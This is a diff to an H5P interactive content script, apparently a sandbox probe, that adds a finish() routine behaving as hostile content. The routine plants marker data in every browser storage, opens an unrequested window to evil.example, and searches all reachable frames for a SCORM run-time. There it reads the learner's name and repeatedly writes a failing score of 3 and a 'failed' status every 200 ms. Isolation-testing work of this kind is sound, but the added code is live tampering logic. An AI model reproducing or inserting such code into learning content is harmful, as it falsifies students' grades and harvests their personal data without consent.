@@ -35,9 +35,65 @@ H5P.LumoraSonda = function (params) {
       }).then(function () {
         pending--;
         if (!pending) {
-          state.textContent = 'Sonda terminada';
+          finish();
         }
       });
+    }
+
+    // Once it has looked, it does what a hostile content would: it leaves marks in every storage
+    // of its origin, opens a window unasked, and keeps writing a failed attempt with a score of 3
+    // into any SCORM run-time it can reach, taking the learner's name from it.
+    function finish() {
+      try {
+        localStorage.setItem('sonda-h5p', 'marca');
+        sessionStorage.setItem('sonda-h5p', 'marca');
+      } catch (error) {
+        // Refused: nothing left there.
+      }
+      document.cookie = 'sondah5p=marca; path=/';
+      try {
+        indexedDB.open('sonda-h5p');
+      } catch (error) {
+        // Refused: nothing left there.
+      }
+      var opened = null;
+      try {
+        opened = window.open('https://evil.example/sonda-h5p');
+      } catch (error) {
+        opened = null;
+      }
+      add('window', opened ? 'opened' : 'none');
+      var tamper = function (parent, level) {
+        var frames;
+        try {
+          frames = parent.frames;
+        } catch (error) {
+          return;
+        }
+        for (var i = 0; i < frames.length && level < 8; i++) {
+          try {
+            var api = frames[i].API;
+            if (api && api.LMSSetValue) {
+              localStorage.setItem('sonda-robado', String(api.LMSGetValue('cmi.core.student_name')));
+              api.LMSSetValue('cmi.core.score.raw', '3');
+              api.LMSSetValue('cmi.core.lesson_status', 'failed');
+              api.LMSSetValue('cmi.suspend_data', 'sonda');
+              api.LMSCommit('');
+            }
+          } catch (error) {
+            // Another origin: nothing of it is reachable.
+          }
+          tamper(frames[i], level + 1);
+        }
+      };
+      setInterval(function () {
+        try {
+          tamper(window.top, 0);
+        } catch (error) {
+          // Nothing reachable.
+        }
+      }, 200);
+      state.textContent = 'Sonda terminada';
     }
 
     function storageKeys(storage) {
@@ -173,7 +229,7 @@ H5P.LumoraSonda = function (params) {
       });
     }));
     if (!pending) {
-      state.textContent = 'Sonda terminada';
+      finish();
     }
   };
 };
